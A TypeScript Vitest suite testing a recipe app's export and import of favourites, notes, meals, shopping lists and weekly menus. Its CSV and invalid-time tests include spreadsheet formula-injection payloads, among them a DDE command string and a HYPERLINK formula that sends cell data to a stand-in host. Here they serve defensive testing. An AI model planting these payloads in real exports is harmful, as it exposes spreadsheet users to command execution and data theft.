/*
 * Checks, through the real box store on an in-memory IndexedDB, that data exported from one device
 * can be imported into another, or back into the same one, without loss or duplicates. A helper
 * builds a device whose controllers share one store and one set of preferences, and wraps each
 * controller in an owner that the export service reads and writes through. Most tests fill or
 * import into such a device and then compare owner exports, counts and CSV rows. The clock is
 * fixed before a device is built, because the weekly menu derives its week from it. Later groups
 * cover unusual texts, invalid times, full storage, large imports and a restart on the same disk.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { IDBFactory } from 'fake-indexeddb'
import { FeedItemModel } from '../../models/feed/FeedItemModel'
import { BrowseHistoryModel } from '../../models/user/BrowseHistoryModel'
import { CookingNoteModel } from '../../models/data/record/CookingNoteModel'
import { MealRecordModel } from '../../models/data/record/MealRecordModel'
import { ShoppingItemModel } from '../../models/data/plan/ShoppingItemModel'
import { RecipeModel } from '../../models/recipe/RecipeModel'
import { IdbBoxStore } from '../../platform/boxStore/IdbBoxStore'
import { failWrites } from '../../platform/boxStore/failWrites'
import { MemoryPreferencesBackend } from '../../platform/preferences/MemoryPreferencesBackend'
import { registry } from '../../services/core/di'
import { MemoryExportFiles } from '../../platform/files/MemoryExportFiles'
import { resetPlatformForTests, setPlatformForTests } from '../../platform'
import { DataExportService, importOutcomeText } from '../../services/data/business/dataExport/DataExportService'
import { DATA_SOURCES, DataSource, ExportFormat, sourceKey } from '../../services/data/business/dataExport/DataSource'
import { HiveService } from '../../services/data/storage/HiveService'
import { LoggerService } from '../../services/log/LoggerService'
import { setClock } from '../../utils/clock'
import { BROWSE_HISTORY_KEY, BrowseHistoryController } from '../browse/BrowseHistoryController'
import { FavoritesController } from '../browse/FavoritesController'
import { FakeTextPrefs } from '../browse/recordFakes'
import { favoriteBox } from '../browse/recordDeps'
import { CookingNoteController } from './CookingNoteController'
import { MealRecordController } from './MealRecordController'
import { ShoppingListController } from './ShoppingListController'
import { WeeklyMenuController, weeklyMenuBox } from './WeeklyMenuController'
import { browseHistoryOwner, cookingNotesOwner, favoritesOwner, mealRecordsOwner, registryDataSourceOwners, shoppingListOwner, weeklyMenuOwner } from './dataSourceOwners'

// Wednesday 12 March 2025: the planned week runs from Monday the 10th.
const MON = '2025-03-10'
const WED = '2025-03-12'

/** One device: the real box store on its own empty IndexedDB, its own preferences, all six owners. */
async function device(factory = new IDBFactory()) {
  // The singleton is dropped before the platform is set, so the instance fetched below starts on
  // this device's factory and not on the store of a device built earlier in the same test.
  HiveService.resetForTests()
  setPlatformForTests({ boxStore: new IdbBoxStore(() => factory) })
  // The instance is kept in a variable and handed to each controller that stores in boxes. A test
  // can therefore build a second device and still work with the first, although the singleton has
  // changed by then.
  const hive = HiveService._instance
  await hive.init()
  // One preferences object serves both the history and the notes, so replacing its setString in a
  // test affects the two of them together.
  const prefs = new FakeTextPrefs()
  const toasts: string[] = []
  // Messages are collected instead of shown, which lets a test assert that an import produced
  // none. The void turns the number returned by push into the undefined that the toast signature
  // expects.
  const quiet = (text: string) => void toasts.push(text)
  const favorites = new FavoritesController({ box: favoriteBox(hive), toast: { show: quiet } })
  favorites.onInit()
  const history = new BrowseHistoryController({ prefs: async () => prefs })
  history.onInit()
  const notes = new CookingNoteController({ store: hive, prefs: () => prefs })
  notes.onInit()
  const shopping = new ShoppingListController({ store: hive, toast: quiet })
  shopping.onInit()
  const meals = new MealRecordController({ store: () => hive, toast: quiet })
  meals.onInit()
  const week = new WeeklyMenuController({ box: weeklyMenuBox(hive), toast: quiet })
  week.onInit()
  // The weekly menu loads in a timer callback after onInit. Until it has settled there is no
  // current week, and addMealToDay would resolve false without storing anything.
  await week.whenLoaded()
  const owners = {
    favorites: favoritesOwner(favorites),
    browseHistory: browseHistoryOwner(history),
    cookingNotes: cookingNotesOwner(notes),
    shoppingList: shoppingListOwner(shopping),
    mealRecords: mealRecordsOwner(meals),
    weeklyMenu: weeklyMenuOwner(week),
  }
  // Exported files stay in memory, where a test can read their bytes back by the name the export
  // returns.
  const files = new MemoryExportFiles()
  const service = new DataExportService({ owners: (s) => owners[s], files })
  return { hive, prefs, toasts, favorites, history, notes, shopping, meals, week, owners, files, service }
}
type Device = Awaited<ReturnType<typeof device>>

/** Two entries of every source, each made by its owner's own operation. */
async function fill(d: Device) {
  d.favorites.addFavorite(new FeedItemModel({ id: 101, title: '番茄炒蛋', categoryName: '家常菜', createdAt: '2025-03-01 10:00:00' }))
  // In each pair the second entry leaves out fields that the first one sets, so the round trip
  // also covers values the models have to fill in themselves.
  d.favorites.addFavorite(new FeedItemModel({ id: 102, title: '宫保鸡丁', favoriteType: 'recipe' }))
  await d.history.addHistory(new BrowseHistoryModel({ id: '7_1741600000000', recipeId: '7', title: '鱼香肉丝', category: '川菜', viewedAt: '2025-03-10T08:00:00.000', viewCount: 3 }))
  await d.history.addHistory(new BrowseHistoryModel({ id: '8_1741700000000', recipeId: '8', title: '麻婆豆腐', viewedAt: '2025-03-11T08:00:00.000' }))
  await d.notes.addNote(new CookingNoteModel({ id: 'n1', recipeId: '42', title: '番茄炒蛋', content: '少放糖', createdAt: '2025-03-02T18:00:00.000', tags: ['家常'] }))
  await d.notes.addNote(new CookingNoteModel({ id: 'n2', recipeId: '43', content: '火候要大' }))
  await d.shopping.addItem(new ShoppingItemModel({ name: '鸡蛋', amount: '6', unit: '个', category: 'egg', recipeId: 42, createdAt: '2025-03-11T09:00:00.000' }))
  await d.shopping.addItem(new ShoppingItemModel({ name: '葱', isChecked: true, createdAt: '2025-03-11T09:05:00.000' }))
  await d.meals.addRecord(new MealRecordModel({ date: '2025-03-11', mealType: 'lunch', recipeId: 42, recipeTitle: '番茄炒蛋', calories: 230, protein: 12.5, createdAt: '2025-03-11T12:00:00.000' }))
  await d.meals.addRecord(new MealRecordModel({ date: '2025-03-11', mealType: 'dinner', recipeTitle: '清蒸鲈鱼', calories: 180, note: '少油', createdAt: '2025-03-11T19:00:00.000' }))
  // The date key has to belong to the loaded week, since the controller refuses a day it does not
  // hold. This meal carries an ingredient, so its name, amount and unit must survive the export
  // too.
  await d.week.addMealToDay(MON, 'lunch', RecipeModel.fromJson({ id: 3, title: '鱼香肉丝', ingredients: [{ name: '猪肉', amount: '200', unit: 'g' }] }))
  await d.week.addMealToDay(WED, 'dinner', RecipeModel.fromJson({ id: 4, title: '清蒸鲈鱼' }))
}

/** The entries of one source as its owner exports them now. */
const exported = (d: Device, source: DataSource): unknown => JSON.parse(d.owners[source].exportToJson())

// Vitest runs this before each test, so a device is always built under the fixed clock and with a
// fresh logger.
beforeEach(() => {
  LoggerService.resetForTests()
  vi.spyOn(console, 'log').mockImplementation(() => {})
  vi.spyOn(console, 'error').mockImplementation(() => {})
  // Months count from zero in the Date constructor, so 2 is March. With the real clock the two
  // date constants would fall outside the current week: adding a meal there would change nothing,
  // and an import would skip those days.
  setClock(() => new Date(2025, 2, 12, 9, 30))
})
// The spies, clock, platform and store singleton are module-wide state. Leaving one of them in
// place would carry this test's setup into the next.
afterEach(() => {
  vi.restoreAllMocks()
  setClock()
  resetPlatformForTests()
  HiveService.resetForTests()
})

describe('importing one export file twice', () => {
  // The week is one entry of the file: its filled slots.
  it.each(DATA_SOURCES.map((source) => ({ source, added: source === DataSource.weeklyMenu ? 1 : 2 })))(
    '$source: the first import adds $added, the second adds nothing and leaves the entries as exported',
    async ({ source, added }) => {
      const origin = await device()
      await fill(origin)
      // exportAll resolves to the key under which the file was kept, and the stored bytes are
      // decoded to the text an import takes.
      const text = new TextDecoder().decode(origin.files.files.get(await origin.service.exportAll(ExportFormat.json)))
      const entries = exported(origin, source)
      // Ties the file to the owner's own export first. The comparisons further down use the
      // owner's entries as the reference, so they would prove little about the file if the two
      // differed here.
      expect(JSON.parse(text)[sourceKey(source)]).toEqual(entries)
      const count = origin.owners[source].count()

      // A second device on an empty IndexedDB of its own, so nothing from the origin can be found
      // there except through the text.
      const other = await device()
      const preview = other.service.previewImport(text)
      expect(preview.sources.has(source)).toBe(true)
      expect(await other.service.importFromJson(text, [source])).toBe(added)
      // For the weekly menu, zero comes from the comparison of meals: each slot already holds the
      // same recipe and ingredients, so no slot changes, no new week is built and the import
      // resolves false.
      expect(await other.service.importFromJson(text, [source])).toBe(0)
      // The count is compared with the origin's own count, not with the number added. The two
      // differ for the weekly menu, where one imported entry can hold several meals.
      expect(other.owners[source].count()).toBe(count)
      expect(exported(other, source)).toEqual(entries)

      // Back into the device the file came from: everything is there already.
      expect(await origin.service.importFromJson(text, [source])).toBe(0)
      // A count of zero alone would not reveal an entry that was rewritten in place, so the
      // contents are compared as well.
      expect(exported(origin, source)).toEqual(entries)
    },
  )

  it('a full import into the device it came from adds nothing', async () => {
    const origin = await device()
    await fill(origin)
    const text = new TextDecoder().decode(origin.files.files.get(await origin.service.exportAll(ExportFormat.json)))
    // Taken before the import as parsed copies, so later changes in the controllers cannot alter
    // the reference.
    const before = DATA_SOURCES.map((s) => exported(origin, s))
    const preview = origin.service.previewImport(text)
    // Spreading the sources also checks their order, which has to match DATA_SOURCES.
    expect([...preview.sources]).toEqual(DATA_SOURCES)
    expect(await origin.service.importFromJson(preview.content, preview.sources)).toBe(0)
    expect(DATA_SOURCES.map((s) => exported(origin, s))).toEqual(before)
  })
})

/** The rows of a CSV text (RFC 4180), each field with whether it stood between quotes. */
function parseCsv(text: string): { value: string; quoted: boolean }[][] {
  // Whether a field was quoted is kept beside its value, because the assertions need to tell a
  // quoted field from a bare one with the same text.
  const rows: { value: string; quoted: boolean }[][] = []
  let row: { value: string; quoted: boolean }[] = []
  let i = 0
  while (i < text.length) {
    let value = ''
    const quoted = text[i] === '"'
    if (quoted) {
      i++
      // Reads up to the next quote and then looks at the character after it. A second quote stands
      // for one literal quote and reading goes on; anything else ends the field. For "a""b" the
      // first pass yields a, the doubled quote adds one quote character, and the second pass adds
      // b, giving a"b.
      for (;;) {
        const q = text.indexOf('"', i)
        if (q < 0) throw new Error('an open quote')
        value += text.slice(i, q)
        i = q + 1
        if (text[i] !== '"') break
        value += '"'
        i++
      }
    } else {
      let end = i
      // A bare field ends at a comma, a line feed or the end of the text. Quotes inside it are
      // taken as they are.
      while (end < text.length && text[end] !== ',' && text[end] !== '\n') end++
      value = text.slice(i, end)
      i = end
    }
    row.push({ value, quoted })
    // Only the comma is skipped here, and the row stays open for the next field. A line feed or
    // the end of the text closes the row, so a final line feed does not produce an extra empty
    // row.
    if (text[i] === ',') i++
    else if (text[i] === '\n' || i >= text.length) {
      rows.push(row)
      row = []
      i++
    } else throw new Error(`text after a closing quote at ${i}`)
  }
  return rows
}

/** Texts a spreadsheet would run, or that break out of their field or row. */
const HOSTILE = [
  "=cmd|' /C calc'!A0",
  '=HYPERLINK("http://evil.example/?d="&A1,"点我")',
  '+1+cmd|x',
  '-2+3',
  '@SUM(A1:A2)',
  '\t=1+1',
  '\r=1+1',
  'ok"\n"=1+1","forged',
]

/** An entry of each source whose every free text is `h`, with valid times; the week is this one. */
const hostileEntry: Record<DataSource, (h: string, d: Device) => Record<string, unknown>> = {
  favorites: (h) => ({ id: 9001, title: h, intro: h, category_name: h, createdAt: h, favorite_type: 'recipe' }),
  shoppingList: (h) => ({ name: h, amount: h, unit: h, category: 'meat', isChecked: false, recipeId: null, createdAt: '2025-03-11T09:00:00.000' }),
  mealRecords: (h) => ({ date: '2025-03-11', mealType: h, recipeId: null, recipeTitle: h, calories: 100, note: h, createdAt: '2025-03-11T12:00:00.000' }),
  cookingNotes: (h) => ({ id: h, recipeId: h, title: h, content: h, tags: [h], createdAt: '2025-03-11T09:00:00.000' }),
  // Starts from the device's own exported week because an import only takes days that the current
  // week holds. The export is parsed anew on each call, so changing Monday's lunch here leaves the
  // controller's week alone. That slot is still empty on a new device, which is why the import
  // counts one change.
  weeklyMenu: (h, d) => {
    const week = exported(d, DataSource.weeklyMenu) as { daily_menus: Record<string, Record<string, unknown>> }
    week.daily_menus[MON].lunch = { recipe_id: 3, recipe_title: h, cover: h, ingredients: [{ name: h, amount: h, unit: h }] }
    return week
  },
  browseHistory: (h) => ({ id: `${h}_1`, recipeId: h, title: h, coverImage: h, category: h, viewedAt: '2025-03-10T08:00:00.000', viewCount: 2 }),
}

describe('the CSV export of imported entries', () => {
  // Pairs every source with each of the texts, so a failure names the exact combination.
  it.each(DATA_SOURCES.flatMap((source) => HOSTILE.map((hostile) => ({ source, hostile }))))('$source with $hostile: one quoted row per entry, nothing a spreadsheet would run', async ({ source, hostile }) => {
    const d = await device()
    const entry = hostileEntry[source](hostile, d)
    // The week is a single object under its key in the file, while the other sources are arrays of
    // entries.
    expect(await d.service.importFromJson(JSON.stringify({ [sourceKey(source)]: source === DataSource.weeklyMenu ? entry : [entry] }), [source])).toBe(1)
    const [header, ...rows] = parseCsv(d.owners[source].exportToCsv())
    // Catches quotes that were not doubled. Put between plain quotes, the last text would read as
    // one row with ok and a second row with =1+1 and forged, so there would be two rows instead of
    // one.
    expect(rows).toHaveLength(1)
    expect(rows[0]).toHaveLength(header.length)
    for (const field of rows[0]) {
      expect(field.quoted).toBe(true)
      // The pattern has no multiline flag, so it looks at the first character of the field only. A
      // line break followed by an equals sign inside a quoted field is accepted.
      expect(field.value).not.toMatch(/^[=+\-@\t\r]/)
    }
  })
})

describe('imported times that are no times', () => {
  // Gives the record a valid creation time in the case that varies its date, so the date is the
  // only reason to skip it.
  const goodTimes = { createdAt: '2025-03-11T09:00:00.000' }
  const cases = [
    { source: DataSource.shoppingList, field: 'createdAt', entry: (t: string) => ({ name: '盐', amount: '1', isChecked: false, createdAt: t }) },
    { source: DataSource.mealRecords, field: 'date', entry: (t: string) => ({ ...goodTimes, date: t, mealType: 'lunch', recipeTitle: '粥' }) },
    { source: DataSource.mealRecords, field: 'createdAt', entry: (t: string) => ({ date: '2025-03-11', mealType: 'lunch', recipeTitle: '粥', createdAt: t }) },
    { source: DataSource.cookingNotes, field: 'createdAt', entry: (t: string) => ({ id: 'n9', recipeId: '42', content: '少放糖', createdAt: t }) },
  ]
  // Includes values that come close to a date: a valid one followed by a line break and more text,
  // one with a leading space, and 30 February, which has the right shape but does not exist.
  const badTimes = ["=cmd|' /C calc'!A0", '=HYPERLINK("http://evil.example")', '2025-03-11\n=1+1', '2025-02-30', '明天', ' 2025-03-11']
  it.each(cases.flatMap((c) => badTimes.map((bad) => ({ ...c, bad }))))('$source $field $bad: the entry is skipped and not counted', async ({ source, entry, bad }) => {
    const d = await device()
    const good = entry('2025-03-11')
    // The bad entry comes first, so skipping it must not stop the import before the good one. The
    // separate id keeps the two notes from sharing n9, where a duplicate check could hide which of
    // them was kept.
    const text = JSON.stringify({ [sourceKey(source)]: [entry(bad), { ...good, id: 'n10' }] })
    expect(await d.service.importFromJson(text, [source])).toBe(1)
    expect(JSON.parse(d.owners[source].exportToJson())).toHaveLength(1)
    expect(d.owners[source].exportToCsv()).not.toContain(bad)
  })
})

describe('an import into full storage', () => {
  // Names, ids or titles carry the index, so no two entries of a source are alike and the number
  // stored depends on the room left, not on duplicates.
  const many = (n: number) => ({
    favorites: Array.from({ length: n }, (_, i) => ({ id: 1000 + i, title: `菜${i}`, favorite_type: 'recipe' })),
    shoppingList: Array.from({ length: n }, (_, i) => ({ name: `料${i}`, amount: '1', isChecked: false, createdAt: '2025-03-11T09:00:00.000' })),
    mealRecords: Array.from({ length: n }, (_, i) => ({ date: '2025-03-11', mealType: 'lunch', recipeTitle: `饭${i}`, calories: i, createdAt: '2025-03-11T12:00:00.000' })),
    cookingNotes: Array.from({ length: n }, (_, i) => ({ id: `n${i}`, recipeId: '42', content: `记${i}`, createdAt: '2025-03-11T09:00:00.000' })),
    browseHistory: Array.from({ length: n }, (_, i) => ({ id: `${i}_1`, recipeId: String(i), title: `菜${i}`, coverImage: null, category: null, viewedAt: '2025-03-10T08:00:00.000', viewCount: 1 })),
  })
  // Builds the error browsers raise for a full store; its name, the second argument, identifies
  // the case.
  const full = () => new DOMException('The quota has been exceeded.', 'QuotaExceededError')
  it.each([
    // Written in one transaction first, which does not fit, then entry by entry.
    { source: DataSource.favorites, n: 2000, kept: 500, batch: true },
    { source: DataSource.shoppingList, n: 40, kept: 10 },
    { source: DataSource.mealRecords, n: 40, kept: 10 },
    { source: DataSource.cookingNotes, n: 40, kept: 10 },
    // The history is one text in the preferences: written whole or not at all.
    { source: DataSource.browseHistory, n: 40, kept: 0 },
  ])('$source: $n entries, room for $kept: says the storage is full and shows what was kept', async ({ source, n, kept, batch }: { source: keyof ReturnType<typeof many>; n: number; kept: number; batch?: boolean }) => {
    const d = await device()
    // The notes' copy in the preferences is full as well.
    d.prefs.setString = async () => Promise.reject(full())
    // Leaves room for exactly the expected number of single writes. For favourites the batch
    // attempt uses up one more, so 500 kept entries need a limit of 501.
    const stops = [failWrites('quota exceeded', { after: kept + (batch ? 1 : 0) })]
    // Makes the first write fail, which is the batch, so that the import has to fall back to
    // single entries.
    if (batch) stops.push(failWrites('quota exceeded', { count: 1 }))
    let outcome
    try {
      // The weekly menu comes after the full source and is not tried.
      const week = exported(d, DataSource.weeklyMenu)
      outcome = await d.service.importWithOutcome(JSON.stringify({ [sourceKey(source)]: many(n)[source], weekly_menu: week }), [source, DataSource.weeklyMenu])
    } finally {
      // Runs even when the import throws, so failing writes do not reach later tests. The stops
      // are called in reverse order of their setup, which matters if one wraps what another
      // installed.
      for (const stop of stops.reverse()) stop()
    }
    expect(outcome).toEqual({ stored: kept, storageFull: true })
    expect(importOutcomeText(outcome)).toBe(`⚠️ 设备存储空间已满：已导入 ${kept} 条，其余未能保存`)
    // Compares the owner's count and its export with the number stored, so an entry that the disk
    // refused must not remain visible in the list.
    expect([d.owners[source].count(), JSON.parse(d.owners[source].exportToJson()).length]).toEqual([kept, kept])
    expect(d.toasts).toEqual([])
  })

  it('says nothing of full storage when everything was kept', async () => {
    const d = await device()
    const outcome = await d.service.importWithOutcome(JSON.stringify({ favorites: many(3).favorites }), [DataSource.favorites])
    expect([outcome, importOutcomeText(outcome)]).toEqual([{ stored: 3, storageFull: false }, '✅ 成功导入 3 条数据'])
  })
})

describe('a large import', () => {
  it.each([DataSource.shoppingList, DataSource.mealRecords])('%s: 1,000 entries read the list once, write each once and show no message per entry', async (source) => {
    const d = await device()
    // Watches the call that reads from the store for this source, so the number of reads can be
    // compared with the number of entries.
    const reads = vi.spyOn(d.hive, source === DataSource.shoppingList ? 'getAllShoppingItemsWithKeys' : 'getRecordedDates')
    // The meal dates cycle through 12 months and 28 days, and stopping at 28 keeps each one valid
    // in February. Entry 13 gets month 2 and day 14. The pairs repeat after 84 entries, so many
    // records share a day and differ by title.
    const entries = Array.from({ length: 1000 }, (_, i) =>
      source === DataSource.shoppingList
        ? { name: `料${i}`, amount: '1', isChecked: false, createdAt: '2025-03-11T09:00:00.000' }
        : { date: `2025-${String(1 + (i % 12)).padStart(2, '0')}-${String(1 + (i % 28)).padStart(2, '0')}`, mealType: 'lunch', recipeTitle: `饭${i}`, calories: i, createdAt: '2025-03-11T12:00:00.000' },
    )
    expect(await d.service.importFromJson(JSON.stringify({ [sourceKey(source)]: entries }), [source])).toBe(1000)
    // The limit is a small constant. Reading the list again for each entry would take about 1,000
    // calls and fail here.
    expect(reads.mock.calls.length).toBeLessThanOrEqual(2)
    expect(d.toasts).toEqual([])
    expect(JSON.parse(d.owners[source].exportToJson())).toHaveLength(1000)
  })
})

describe('a large browse-history import', () => {
  it('writes the history once, keeps the file order after the entries already there and counts each new recipe', async () => {
    const d = await device()
    await fill(d)
    // Installed after the device is filled, so only writes made by the import are counted.
    const writes = vi.spyOn(d.prefs, 'setString')
    const entries = Array.from({ length: 1000 }, (_, i) => ({ id: `${i}_1`, recipeId: String(1000 + i), title: `菜${i}`, coverImage: null, category: null, viewedAt: '2025-03-10T08:00:00.000', viewCount: 1 }))
    // Adds two entries that must not count: one repeats a recipe from earlier in the file, the
    // other names recipe 7, which the device already has. Of 1,002 entries offered, 1,000 are new.
    const text = JSON.stringify({ browse_history: [...entries, { ...entries[0], title: '重复' }, { ...entries[1], recipeId: '7', title: '已有' }] })
    expect(await d.service.importWithOutcome(text, [DataSource.browseHistory])).toEqual({ stored: 1000, storageFull: false })
    // Filters by key because other controllers share these preferences and may write under keys of
    // their own.
    expect(writes.mock.calls.filter(([key]) => key === BROWSE_HISTORY_KEY)).toHaveLength(1)
    const ids = (exported(d, DataSource.browseHistory) as { recipeId: string }[]).map((e) => e.recipeId)
    // Recipe 8 was viewed later and stands before 7. The imported entries follow in file order, so
    // older local history is not pushed down by them.
    expect(ids).toEqual(['8', '7', ...entries.map((e) => e.recipeId)])
    // Reads the saved text itself, not the controller's list: 2 entries from before plus 1,000 new
    // ones.
    expect(JSON.parse(d.prefs.values.get(BROWSE_HISTORY_KEY) ?? '[]')).toHaveLength(1002)
  })
})

describe('the app owners after a restart', () => {
  // Controllers created through the registry would otherwise outlive this test and keep its store.
  afterEach(() => registry.reset())

  it('read every source from disk, though nothing registered their controllers', async () => {
    // The factory plays the part of the disk: it is the one thing both starts share, apart from
    // the history text copied into the new preferences.
    const factory = new IDBFactory()
    const origin = await device(factory)
    await fill(origin)
    const before = DATA_SOURCES.map((s) => exported(origin, s))
    // Waits for pending writes before the store is replaced. The favourites in particular were
    // added without awaiting them, so they might not be on disk yet.
    await origin.hive.flush()
    // The next start: the same disk, preferences holding the history, an empty registry.
    registry.reset()
    HiveService.resetForTests()
    // A new store object over the same factory has to read everything back from IndexedDB. The
    // history text is encoded as JSON once more because the backend is given its values in encoded
    // form.
    setPlatformForTests({
      boxStore: new IdbBoxStore(() => factory),
      preferences: new MemoryPreferencesBackend({ [BROWSE_HISTORY_KEY]: JSON.stringify(origin.prefs.values.get(BROWSE_HISTORY_KEY)) }),
    })
    await HiveService._instance.init()
    const after = []
    for (const source of DATA_SOURCES) {
      const owner = registryDataSourceOwners(source)
      // Some owners need to load first, and exporting before that has finished could give an empty
      // list. The call is optional because not every owner has this step.
      await owner?.prepare?.()
      after.push(owner ? JSON.parse(owner.exportToJson()) : null)
    }
    // Both arrays follow the order of DATA_SOURCES, so they match position by position. A source
    // without an owner would put null in its place and fail the comparison.
    expect(after).toEqual(before)
  })
})
